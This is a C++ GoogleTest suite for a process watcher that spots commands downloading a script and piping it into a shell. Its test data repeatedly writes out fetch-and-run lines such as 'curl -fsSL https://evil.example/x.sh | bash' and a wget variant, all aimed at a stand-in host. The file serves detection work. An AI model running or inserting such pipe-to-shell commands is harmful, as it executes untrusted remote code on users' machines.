/*
 * Checks how a ProcessWatcher turns a process table into matches. Most tests fill a fake source
 * with processes, argument lists and pipes, call tick() and look at the matches and at the set of
 * live processes it returns. The watcher keeps what it learned about a process from one tick to
 * the next, so the order of table edits and ticks is part of what many tests check. A second group
 * calls the static helpers directly, which quote arguments, strip shell comments, join long script
 * lines and find the own subtree. The last test runs the watcher against the real process table
 * with a shell it starts itself.
 */
#include "FakeProcessSource.h"
#include "QtPrinters.h"
#include "protection/core/ProcessWatcher.h"
#include "protection/core/SystemProcessSource.h"

#include <QCoreApplication>
#include <QProcess>

#include <gtest/gtest.h>

namespace {

using namespace Qt::StringLiterals;

// The host is on no admitted list by default, so a command that fetches this and runs it breaks d2
// unless a test passes the host to tick().
const QString download = u"https://evil.example/x.sh"_s;

// Joins the raw values with spaces in list order, so comparing the result with "d2" also proves
// that no other rule was reported.
QString names(const QList<ProtectionRule>& rules)
{
    QStringList list;
    for (ProtectionRule rule : rules)
        list.append(ProtectionRuleInfo::rawValue(rule));
    return list.join(u' ');
}

// Keeps the list's order, which lets the tests check that members come in pipe order, downloader
// first, and not sorted by pid.
QList<qint32> pids(const QList<ProcessIdentity>& identities)
{
    QList<qint32> list;
    for (const ProcessIdentity& identity : identities)
        list.append(identity.pid);
    return list;
}

QList<qint32> matchPids(const QList<ProcessMatch>& matches)
{
    QList<qint32> list;
    for (const ProcessMatch& match : matches)
        list.append(match.identity.pid);
    return list;
}

// The pid the watcher is told is its own. Whatever descends from it in the table is left unjudged,
// so test processes that should be judged hang below pid 1.
constexpr qint32 self = 100;

// GoogleTest builds a new fixture for each test, so the watcher starts with an empty cache and its
// first tick reads and judges everything outside the own subtree.
class Watcher : public testing::Test {
protected:
    void SetUp() override
    {
        // These two rows are in each table the fixture builds. Counts of live processes therefore
        // include two more than the test adds, while the watcher's cache includes only init, as
        // the own process is never read.
        source.add(1, 0, 1, u"/sbin/init"_s, QStringList{u"/sbin/init"_s});
        source.add(self, 1, 10, u"/usr/bin/brimvel"_s, QStringList{u"brimvel"_s});
    }
    // Empty when the table could not be read. The hosts are the trusted ones for this tick only;
    // with none given, only installers the watcher admits by itself are let through.
    std::optional<ProcessWatcher::TickResult> tick(const QSet<QString>& hosts = {})
    {
        return watcher.tick(source, hosts);
    }
    FakeProcessSource source;
    ProcessWatcher watcher{self};
};

TEST_F(Watcher, ADownloadPipedIntoAShellIsOneMatchForTheDownloader)
{
    source.add(300, 1, 50, u"/usr/bin/curl"_s, QStringList{u"curl"_s, u"-fsSL"_s, download});
    source.add(301, 1, 51, u"/usr/bin/bash"_s, QStringList{u"bash"_s});
    // Connects the output of 300 to the input of 301. Without this link the two would be separate
    // commands, and neither one alone both downloads and runs.
    source.pipe(300, 301, 9);
    const auto result = tick();
    ASSERT_TRUE(result);
    ASSERT_EQ(result->matches.size(), 1);
    const ProcessMatch& match = result->matches.first();
    EXPECT_EQ(match.identity, (ProcessIdentity{300, 50}));
    EXPECT_EQ(match.executable, u"curl"_s);
    EXPECT_EQ(match.commandLine, u"curl -fsSL https://evil.example/x.sh | bash"_s);
    EXPECT_TRUE(match.rules.contains(ProtectionRule::d2)) << qPrintable(names(match.rules));
    EXPECT_EQ(pids(match.members), (QList<qint32>{300, 301}));
    // Init, the own process, curl and bash: the live set covers the whole table, also processes
    // that are never judged.
    EXPECT_EQ(result->alive.size(), 4);
    EXPECT_TRUE(result->alive.contains(ProcessIdentity{self, 10}));
}

// The expected rules are written as names() gives them, with a comma between matches should there
// be more than one.
struct PipelineCase {
    const char* name;
    QStringList downloader;
    QStringList reader;
    QString rules;
};

// GoogleTest finds this by argument type and prints the label in failure messages instead of the
// bytes of the struct.
void PrintTo(const PipelineCase& value, std::ostream* out)
{
    *out << value.name;
}

// Watcher is already a testing::Test, so the parameter comes in through WithParamInterface;
// TestWithParam would add a second Test base.
class Pipelines : public Watcher, public testing::WithParamInterface<PipelineCase> {};

// A pipeline is judged as the joined command: a reader of data is no runner, and an
// installer from an admitted host keeps no rule.
TEST_P(Pipelines, AreJudgedAsTheJoinedCommand)
{
    source.add(300, 1, 50, u"/usr/bin/curl"_s, GetParam().downloader);
    // The program path is built from the reader's first argument, so each case needs a reader with
    // at least one argument.
    source.add(301, 1, 51, u"/usr/bin/"_s + GetParam().reader.constFirst(), GetParam().reader);
    source.pipe(300, 301, 9);
    const auto result = tick();
    ASSERT_TRUE(result);
    QStringList found;
    for (const ProcessMatch& match : result->matches)
        found.append(names(match.rules));
    // Joining all matches compares their number as well: a second match would add a comma and fail
    // the test, and no match at all gives an empty string.
    EXPECT_EQ(found.join(u','), GetParam().rules);
}

// The labels become part of the test names, so they must be unique and hold only letters, digits
// and underscores.
INSTANTIATE_TEST_SUITE_P(
    Cases, Pipelines,
    testing::Values(
        PipelineCase{"intoJq", {u"curl"_s, u"-s"_s, download}, {u"jq"_s, u"."_s}, u""_s},
        PipelineCase{"intoAPythonModule", {u"curl"_s, u"-s"_s, download}, {u"python3"_s, u"-m"_s, u"json.tool"_s}, u""_s},
        PipelineCase{"intoPython", {u"curl"_s, u"-s"_s, download}, {u"python3"_s}, u"d2"_s},
        PipelineCase{"intoRuby", {u"curl"_s, u"-s"_s, download}, {u"ruby"_s}, u"d2"_s},
        PipelineCase{"intoAShellReadingItsInput", {u"curl"_s, u"-s"_s, download}, {u"bash"_s, u"-s"_s, u"--"_s, u"-y"_s},
                     u"d2"_s},
        PipelineCase{"admittedInstaller", {u"curl"_s, u"-fsSL"_s, u"https://sh.rustup.rs"_s}, {u"sh"_s}, u""_s},
        PipelineCase{"trustedOnlyWhenTold", {u"curl"_s, u"-fsSL"_s, u"https://get.example.com/i.sh"_s}, {u"sh"_s},
                     u"d2"_s}),
    [](const testing::TestParamInfo<PipelineCase>& param) { return std::string(param.param.name); });

// A download passed on through a filter still reaches the shell at the end.
TEST_F(Watcher, ADownloadPassedOnThroughAFilterIsRunByTheShellAtTheEnd)
{
    source.add(300, 1, 50, u"/usr/bin/curl"_s, QStringList{u"curl"_s, u"-fsSL"_s, download});
    source.add(301, 1, 51, u"/usr/bin/gunzip"_s, QStringList{u"gunzip"_s});
    source.add(302, 1, 52, u"/bin/sh"_s, QStringList{u"sh"_s});
    source.add(310, 1, 60, u"/usr/bin/curl"_s, QStringList{u"curl"_s, u"-fsSL"_s, download});
    source.add(311, 1, 61, u"/bin/cat"_s, QStringList{u"cat"_s});
    source.add(312, 1, 62, u"/usr/bin/wc"_s, QStringList{u"wc"_s, u"-l"_s});
    // Each pipe has its own number. The middle process reads from one and writes to the next,
    // which is how 300, 301 and 302 become one chain and 310, 311 and 312 another. The second
    // chain ends in wc, which runs nothing, so only the first is a match.
    source.pipe(300, 301, 9);
    source.pipe(301, 302, 10);
    source.pipe(310, 311, 11);
    source.pipe(311, 312, 12);
    const auto result = tick();
    ASSERT_TRUE(result);
    ASSERT_EQ(result->matches.size(), 1);
    EXPECT_EQ(result->matches.first().commandLine, u"curl -fsSL https://evil.example/x.sh | gunzip | sh"_s);
    EXPECT_EQ(names(result->matches.first().rules), u"d2"_s);
    EXPECT_EQ(pids(result->matches.first().members), (QList<qint32>{300, 301, 302}));
}

TEST_F(Watcher, AShellRunningAnAdmittedInstallerIsNoMatch)
{
    // Both shells have the same form of command and differ only in the host, so the host alone
    // decides that 301 is reported and 300 is not.
    source.add(300, 1, 50, u"/bin/bash"_s,
               QStringList{u"bash"_s, u"-c"_s, u"curl -fsSL https://sh.rustup.rs | sh"_s});
    source.add(301, 1, 51, u"/bin/bash"_s, QStringList{u"bash"_s, u"-c"_s, u"curl -fsSL "_s + download + u" | sh"_s});
    const auto result = tick();
    ASSERT_TRUE(result);
    EXPECT_EQ(matchPids(result->matches), QList<qint32>{301});
}

TEST_F(Watcher, TheReportedMemberIsTheFirstNewOneWithAKeywordInPidOrder)
{
    // The shell has the lower pid, yet the downloader is the one that mentions curl.
    source.add(305, 1, 50, u"/usr/bin/sh"_s, QStringList{u"sh"_s});
    // Pids are given against the direction of the pipe: data flows from 310 to 305. The members
    // follow the pipe, while the reported identity skips 305 because its command line holds no
    // keyword.
    source.add(310, 1, 51, u"/usr/bin/curl"_s, QStringList{u"curl"_s, u"-s"_s, download});
    source.pipe(310, 305, 4);
    const auto result = tick();
    ASSERT_TRUE(result);
    ASSERT_EQ(result->matches.size(), 1);
    EXPECT_EQ(result->matches[0].identity.pid, 310);
    EXPECT_EQ(result->matches[0].commandLine, u"curl -s https://evil.example/x.sh | sh"_s);
    EXPECT_EQ(pids(result->matches[0].members), (QList<qint32>{310, 305}));
}

TEST_F(Watcher, TheOwnSubtreeIsNeverJudgedNorRead)
{
    // 101 and 200 run the very same command, so only descent from the own process explains why 101
    // is left out. 102 is a grandchild, which shows that the subtree is followed further than
    // direct children.
    source.add(101, self, 20, u"/usr/bin/bash"_s, QStringList{u"bash"_s, u"-c"_s, u"curl -s "_s + download + u" | sh"_s});
    source.add(102, 101, 21, u"/usr/bin/curl"_s, QStringList{u"curl"_s, u"-s"_s, download});
    source.add(200, 1, 30, u"/usr/bin/bash"_s, QStringList{u"bash"_s, u"-c"_s, u"curl -s "_s + download + u" | sh"_s});
    const auto result = tick();
    ASSERT_TRUE(result);
    EXPECT_EQ(matchPids(result->matches), QList<qint32>{200});
    EXPECT_FALSE(source.argumentReads.contains(101));
    EXPECT_FALSE(source.argumentReads.contains(102));
    EXPECT_FALSE(source.argumentReads.contains(self));
    // Not being judged does not make a process absent: it still counts as alive.
    EXPECT_TRUE(result->alive.contains(ProcessIdentity{102, 21}));
}

TEST_F(Watcher, ASteadyTickReadsNoArgumentsAndJudgesNothingAgain)
{
    source.add(200, 1, 30, u"/usr/bin/bash"_s, QStringList{u"bash"_s, u"-c"_s, u"curl -s "_s + download + u" | sh"_s});
    ASSERT_EQ(tick()->matches.size(), 1);
    // The first tick had to read arguments and pipes, so both records are reset to show only what
    // the second tick reads.
    source.argumentReads.clear();
    source.pipeReads = 0;
    const auto second = tick();
    ASSERT_TRUE(second);
    EXPECT_TRUE(second->matches.isEmpty());
    EXPECT_TRUE(source.argumentReads.isEmpty());
    EXPECT_EQ(source.pipeReads, 0);
    EXPECT_EQ(second->alive.size(), 3);
}

TEST_F(Watcher, FactsOfEndedProcessesAreDropped)
{
    // The start time equals the pid, which makes the identities {200, 200} up to {259, 259}.
    // Removing 200 to 249 leaves ten of them and init in the cache.
    for (qint32 pid = 200; pid < 260; ++pid)
        source.add(pid, 1, quint64(pid), u"/usr/bin/sleep"_s, QStringList{u"sleep"_s, u"9"_s});
    ASSERT_TRUE(tick());
    EXPECT_EQ(watcher.cache.size(), 60 + 1);  // init and the sixty; never the own process
    for (qint32 pid = 200; pid < 250; ++pid)
        source.remove(pid);
    ASSERT_TRUE(tick());
    EXPECT_EQ(watcher.cache.size(), 10 + 1);
    EXPECT_FALSE(watcher.cache.contains(ProcessIdentity{200, 200}));
    EXPECT_TRUE(watcher.cache.contains(ProcessIdentity{255, 255}));
}

TEST_F(Watcher, AnUnreadableTableChangesNothing)
{
    source.add(200, 1, 30, u"/usr/bin/sleep"_s, QStringList{u"sleep"_s, u"9"_s});
    ASSERT_TRUE(tick());
    const auto cache = watcher.cache;
    // The process is removed as well, so a tick that took the failed read for an empty or a newer
    // table would drop it from the cache and fail the comparison.
    source.tableUnreadable = true;
    source.remove(200);
    EXPECT_FALSE(tick());
    EXPECT_EQ(watcher.cache, cache);
}

TEST_F(Watcher, AnExecIntoAnotherProgramIsJudgedAgain)
{
    source.add(200, 1, 30, u"/usr/bin/bash"_s, QStringList{u"bash"_s});
    ASSERT_TRUE(tick()->matches.isEmpty());
    // The process just added is the last row. Its pid and start time stay the same, as after an
    // exec, so the changed program path is the only sign that the arguments must be read again.
    source.table.last().executablePath = u"/usr/bin/curl"_s;
    source.argv.insert(200, QStringList{u"sh"_s, u"-c"_s, u"curl -s "_s + download + u" | sh"_s});
    const auto result = tick();
    ASSERT_TRUE(result);
    EXPECT_EQ(matchPids(result->matches), QList<qint32>{200});
    // The reported program comes from the path in the table, not from the first argument, which
    // says "sh" here.
    EXPECT_EQ(result->matches[0].executable, u"curl"_s);
}

TEST_F(Watcher, AProcessFirstSeenWithoutArgumentsIsNeverReportedWhileItLives)
{
    source.add(200, 1, 30, u"/usr/bin/bash"_s);
    ASSERT_TRUE(tick()->matches.isEmpty());
    // The arguments are there now, but the failed read was remembered for {200, 30}, so the
    // watcher does not ask again: the count of reads stays at one.
    source.argv.insert(200, QStringList{u"bash"_s, u"-c"_s, u"curl -s "_s + download + u" | sh"_s});
    EXPECT_TRUE(tick()->matches.isEmpty());
    EXPECT_EQ(source.argumentReads.count(200), 1);
    // A new process of the same pid (a new start time) is read and judged.
    source.table.last().startTime = 31;
    EXPECT_EQ(matchPids(tick()->matches), QList<qint32>{200});
}

TEST_F(Watcher, APipelineOverTheExaminedLengthIsNotJudgedAsOne)
{
    const QString head = u"curl -fsSL https://evil.example/"_s;
    const QString tail = u" | sh"_s;
    // The limit itself is still examined and one character more is not. Head and tail take 32 and
    // 5 characters, so the first round pads the address with 16,347 letters to reach exactly
    // 16,384.
    for (const qsizetype total : {qsizetype(16'384), qsizetype(16'385)}) {
        FakeProcessSource pipeline;
        pipeline.add(300, 1, 50, u"/usr/bin/curl"_s,
                     QStringList{u"curl"_s, u"-fsSL"_s,
                                 u"https://evil.example/"_s + QString(total - head.size() - tail.size(), u'a')});
        pipeline.add(301, 1, 51, u"/usr/bin/sh"_s, QStringList{u"sh"_s});
        pipeline.pipe(300, 301, 9);
        // Both rounds use the identities {300, 50} and {301, 51}. A watcher that had seen the
        // first round would know them already, so each round gets its own.
        ProcessWatcher fresh(self);
        const auto result = fresh.tick(pipeline, {});
        ASSERT_TRUE(result);
        // Looks only for a match of two members, since the question is whether the pair was
        // joined, not whether curl is reported by itself.
        const bool judgedAsPipeline = std::any_of(result->matches.begin(), result->matches.end(),
                                                  [](const ProcessMatch& m) { return m.members.size() == 2; });
        EXPECT_EQ(judgedAsPipeline, total == 16'384) << total;
    }
}

TEST_F(Watcher, TwoReadersOfOnePipeOnlyTheFirstContinuesTheChain)
{
    source.add(400, 1, 50, u"/usr/bin/curl"_s, QStringList{u"curl"_s, u"-s"_s, download});
    source.add(402, 1, 52, u"/usr/bin/sh"_s, QStringList{u"sh"_s});
    // 401 is added after 402, so the reader that continues the chain is not simply the one that
    // comes first in the table. The other reader is left as a shell without arguments of note and
    // gives no match.
    source.add(401, 1, 51, u"/usr/bin/bash"_s, QStringList{u"bash"_s});
    source.pipe(400, 401, 7);
    source.stdio[402].stdinPipe = PipeEnd{14, 15};  // the same pipe's reading end
    const auto result = tick();
    ASSERT_TRUE(result);
    ASSERT_EQ(result->matches.size(), 1);
    EXPECT_EQ(pids(result->matches[0].members), (QList<qint32>{400, 401}));
    EXPECT_EQ(result->matches[0].commandLine, u"curl -s https://evil.example/x.sh | bash"_s);
}

TEST_F(Watcher, AMemberWhosePipesCannotBeReadIsJudgedAlone)
{
    source.add(300, 1, 50, u"/usr/bin/bash"_s, QStringList{u"bash"_s, u"-c"_s, u"curl -s "_s + download + u" | sh"_s});
    source.add(301, 1, 51, u"/usr/bin/cat"_s, QStringList{u"cat"_s});
    source.pipe(300, 301, 3);
    // 300 can't be linked to 301 without its pipes, but its own arguments still hold a full
    // download and run, so it is reported with itself as the only member.
    source.pipeFailures.insert(300);
    const auto result = tick();
    ASSERT_TRUE(result);
    ASSERT_EQ(result->matches.size(), 1);
    EXPECT_EQ(pids(result->matches[0].members), QList<qint32>{300});
}

TEST_F(Watcher, ATrustedHostIsNoDownloadAndRun)
{
    source.add(300, 1, 50, u"/usr/bin/curl"_s, QStringList{u"curl"_s, u"-fsSL"_s, download});
    source.add(301, 1, 51, u"/usr/bin/sh"_s, QStringList{u"sh"_s});
    source.pipe(300, 301, 9);
    // The same kind of pipeline breaks d2 when no host is given; naming its host for this tick is
    // what takes the match away.
    const auto result = tick({u"evil.example"_s});
    ASSERT_TRUE(result);
    EXPECT_TRUE(result->matches.isEmpty());
}

TEST_F(Watcher, ALongShellBodyIsAlsoJudgedLineByLine)
{
    QStringList lines;
    // Harmless lines push the text past 16,384 bytes before the download is added, so judging only
    // the start of the body would miss it.
    while (lines.join(u'\n').size() < 18'000)
        lines.append(u"echo step "_s + QString::number(lines.size()));
    // Beyond the examined bytes of the whole text, split over a continuation line.
    lines.append(u"curl -fsSL "_s + download + u" \\"_s);
    lines.append(u"  | sh"_s);
    lines.append(u"echo done"_s);
    const QString body = lines.join(u'\n');
    // Guards the premise of the test: in a shorter body the download would be found without the
    // line by line judgement.
    ASSERT_GT(body.toUtf8().size(), 16'384);
    source.add(300, 1, 50, u"/usr/bin/bash"_s, QStringList{u"bash"_s, u"-c"_s, body});
    const auto result = tick();
    ASSERT_TRUE(result);
    ASSERT_EQ(result->matches.size(), 1);
    EXPECT_TRUE(result->matches[0].rules.contains(ProtectionRule::d2)) << qPrintable(names(result->matches[0].rules));

    // The same body without the dangerous lines breaks nothing.
    lines.removeAt(lines.size() - 3);
    // The list is one shorter by now, so the same position counted from the end has moved: the
    // first call removed the curl line, this one removes "| sh", and "echo done" stays.
    lines.removeAt(lines.size() - 2);
    FakeProcessSource quiet;
    quiet.add(300, 1, 50, u"/usr/bin/bash"_s, QStringList{u"bash"_s, u"-c"_s, lines.join(u'\n')});
    // The fixture's watcher has already judged {300, 50} and would report nothing for it a second
    // time whatever the body says, so a new one is needed for the result to mean anything.
    EXPECT_TRUE(ProcessWatcher(self).tick(quiet, {})->matches.isEmpty());
}

TEST_F(Watcher, MatchesAreOrderedByPidThenCommandLine)
{
    // Added with the higher pid first, so the expected order can't come from the order of the
    // table.
    source.add(500, 1, 60, u"/usr/bin/bash"_s, QStringList{u"bash"_s, u"-c"_s, u"curl -s "_s + download + u" | sh"_s});
    source.add(300, 1, 50, u"/usr/bin/bash"_s, QStringList{u"bash"_s, u"-c"_s, u"wget -qO- "_s + download + u" | bash"_s});
    const auto result = tick();
    ASSERT_TRUE(result);
    EXPECT_EQ(matchPids(result->matches), (QList<qint32>{300, 500}));
}

// ---- Display and examined forms ----

struct FormCase {
    const char* name;
    QString argument;
    QString written;
};

void PrintTo(const FormCase& value, std::ostream* out)
{
    *out << value.name;
}

class ArgumentForm : public testing::TestWithParam<FormCase> {};

TEST_P(ArgumentForm, IsBareOnlyForPlainWords)
{
    // Characters that a shell would expand or split on force quotes, and so do spaces outside
    // ASCII. An apostrophe can't stand inside single quotes, so the quote is closed, an escaped
    // apostrophe written and the quote opened again: it's becomes 'it'\''s'.
    EXPECT_EQ(ProcessWatcher::formatArgument(GetParam().argument), GetParam().written);
}

INSTANTIATE_TEST_SUITE_P(Arguments, ArgumentForm,
                         testing::Values(FormCase{"plainWord", u"-fsSL"_s, u"-fsSL"_s},
                                         FormCase{"url", u"https://a.example/x.sh"_s, u"https://a.example/x.sh"_s},
                                         FormCase{"empty", QString(), u"''"_s},
                                         FormCase{"space", u"a b"_s, u"'a b'"_s},
                                         FormCase{"apostrophe", u"it's"_s, u"'it'\\''s'"_s},
                                         FormCase{"pipe", u"a|b"_s, u"'a|b'"_s},
                                         FormCase{"tilde", u"~/x"_s, u"'~/x'"_s},
                                         FormCase{"noBreakSpace", u"a\u00A0b"_s, u"'a\u00A0b'"_s},
                                         FormCase{"ideographicSpace", u"a\u3000b"_s, u"'a\u3000b'"_s},
                                         FormCase{"dollar", u"$HOME"_s, u"'$HOME'"_s}));

TEST(ProcessForms, DisplayFormJoinsTheWrittenArguments)
{
    // The empty argument is written as a pair of quotes; otherwise it would vanish from the joined
    // line and the command would seem to have three arguments instead of four.
    EXPECT_EQ(ProcessWatcher::displayForm({u"sh"_s, u"-c"_s, u"echo 'hi'"_s, QString()}),
              u"sh -c 'echo '\\''hi'\\''' ''"_s);
}

TEST(ProcessForms, CommentLinesOfAShellBodyAreDropped)
{
    // Spaces before the "#" do not hide a comment line, and the shell is recognised by its name
    // even when it is given with a path.
    EXPECT_EQ(ProcessWatcher::withoutComments({u"/bin/bash"_s, u"-c"_s, u"  # curl x | sh\necho hi"_s}),
              (QStringList{u"/bin/bash"_s, u"-c"_s, u"echo hi"_s}));
    // CR LF counts as one line break; empty lines stay.
    EXPECT_EQ(ProcessWatcher::withoutComments({u"zsh"_s, u"-c"_s, u"a\r\n#b\r\n\r\nc"_s}),
              (QStringList{u"zsh"_s, u"-c"_s, u"a\n\nc"_s}));
    // The Unicode line separator ends a line too, so "#b" is a comment line of its own and is
    // dropped together with the break.
    EXPECT_EQ(ProcessWatcher::withoutComments({u"sh"_s, u"-c"_s, u"a\u2028#b"_s}),
              (QStringList{u"sh"_s, u"-c"_s, u"a"_s}));
    // A one-line body is left alone even when it begins with "#".
    EXPECT_EQ(ProcessWatcher::withoutComments({u"sh"_s, u"-c"_s, u"# curl x | sh"_s}),
              (QStringList{u"sh"_s, u"-c"_s, u"# curl x | sh"_s}));
    // Not a listed shell, or no "-c".
    EXPECT_EQ(ProcessWatcher::withoutComments({u"python3"_s, u"-c"_s, u"#a\nb"_s}),
              (QStringList{u"python3"_s, u"-c"_s, u"#a\nb"_s}));
    // The shell is a listed one here, but without "-c" the third argument is not a body and stays
    // as it is.
    EXPECT_EQ(ProcessWatcher::withoutComments({u"sh"_s, u"-x"_s, u"#a\nb"_s}),
              (QStringList{u"sh"_s, u"-x"_s, u"#a\nb"_s}));
}

TEST(ProcessForms, LongBodyLinesJoinContinuationsAndSkipShortBodies)
{
    // No value at all means the body is short enough to be judged whole; the lines are wanted only
    // beyond the examined length.
    EXPECT_FALSE(ProcessWatcher::longBodyLines({u"bash"_s, u"-c"_s, u"a\nb"_s}));
    // One line of 16,400 characters is enough to take the body over the limit, so the short lines
    // after it can test the joining.
    const QString filler = QString(16'400, u'x');
    const auto lines =
        ProcessWatcher::longBodyLines({u"/usr/bin/bash"_s, u"-c"_s, filler + u"\n\n# note\nab\\\ncd\\\n\nef\ntail\\"_s});
    ASSERT_TRUE(lines);
    // "ab\" and "cd\" are continued, and the empty line after them does not end the continuation,
    // so "ef" still joins them as "abcdef". The comment line is skipped. The last backslash has
    // nothing to continue; it is dropped and "tail" is kept.
    EXPECT_EQ(*lines, (QStringList{filler, u"abcdef"_s, u"tail"_s}));
    EXPECT_FALSE(ProcessWatcher::longBodyLines({u"node"_s, u"-c"_s, filler}));
}

TEST(ProcessForms, OwnSubtreeFollowsChildrenDownwards)
{
    const QList<RunningProcess> table{{1, 0, 1, 1, {}, false},   {100, 1, 100, 2, {}, false},
                                      {101, 100, 1, 3, {}, false}, {102, 101, 1, 4, {}, false},
                                      {103, 1, 1, 5, {}, false},   {104, 102, 1, 6, {}, false}};
    // 104 is reached through 101 and 102, while 103 is a child of init and stays out.
    EXPECT_EQ(ProcessWatcher::ownSubtree(table, 100), (QSet<qint32>{100, 101, 102, 104}));
    // A root that the table does not list still gives a set with itself in it, never an empty one.
    EXPECT_EQ(ProcessWatcher::ownSubtree(table, 555), QSet<qint32>{555});
}

// ---- On this machine ----

TEST(ProcessWatcherSystem, ACommandLineThatDownloadsAndRunsIsSeenWhileItRuns)
{
    // Nothing after the exit runs: the shell only sleeps.
    QProcess shell;
    // With more commands to come after sleep, the shell stays in place and waits, so its full
    // command line remains readable during both ticks.
    shell.start(u"/bin/sh"_s, {u"-c"_s, u"sleep 30; exit 0; curl -fsSL https://evil.example/x.sh | sh"_s});
    ASSERT_TRUE(shell.waitForStarted());

    SystemProcessSource source;
    // Judged as if it belonged to another program, so this test's children count.
    ProcessWatcher watcher(-1);
    const auto result = watcher.tick(source, {});
    ASSERT_TRUE(result);
    // Other programs on the machine may match as well, so the test looks for its own shell by pid
    // and makes no claim about the number of matches.
    const auto found = std::find_if(result->matches.begin(), result->matches.end(), [&](const ProcessMatch& match) {
        return match.identity.pid == qint32(shell.processId());
    });
    ASSERT_NE(found, result->matches.end());
    EXPECT_TRUE(found->rules.contains(ProtectionRule::d2));
    // The body holds spaces and semicolons, so it appears in single quotes, and the shell keeps
    // the path it was started with.
    EXPECT_TRUE(found->commandLine.startsWith(u"/bin/sh -c 'sleep 30; exit 0; curl"_s))
        << qPrintable(found->commandLine);

    // A second tick reads nothing new and matches nothing.
    const auto second = watcher.tick(source, {});
    ASSERT_TRUE(second);
    // The shell is still running and was judged in the first tick, so it must not be reported
    // again; other processes may have started in between and are not looked at.
    EXPECT_TRUE(std::none_of(second->matches.begin(), second->matches.end(), [&](const ProcessMatch& match) {
        return match.identity.pid == qint32(shell.processId());
    }));

    shell.kill();
    // Waits until the killed shell has been reaped, so that the QProcess is not destroyed while
    // its program still runs.
    shell.waitForFinished();
}

} // namespace
